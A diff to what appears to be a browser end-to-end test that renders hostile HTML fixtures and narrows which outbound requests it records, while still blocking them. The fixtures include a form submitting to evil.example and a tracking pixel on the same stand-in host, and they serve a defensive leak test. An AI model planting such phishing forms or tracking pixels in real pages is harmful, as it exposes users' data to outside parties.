@@ -8,11 +8,14 @@ const FORM = '<form action="https://evil.example/f" method="get"><input name="ph
 const TRACKING_PICTURE = '<img src="https://evil.example/t.gif?u=10086">'
 const FIXTURES = `进展${OVERLAY_LINK}${FORM}${TRACKING_PICTURE}`
 
-/** Requests to any host but the app's own, answered empty so that none leaves the machine. */
+/**
+ * Requests to hosts that are neither this page's nor the service's own (its picture and API hosts, which
+ * other tabs fetch from meanwhile); every request off the machine is answered empty.
+ */
 async function recordOutside(page: Page) {
   const outside: string[] = []
   await page.route(/^https?:\/\/(?!localhost[:/]|127\.0\.0\.1[:/])/, (route, request: Request) => {
-    outside.push(request.url())
+    if (!/^https?:\/\/[a-z0-9-]+\.lanheng\.example[:/]/.test(request.url())) outside.push(request.url())
     return route.fulfill({ status: 204, body: '' })
   })
   return outside
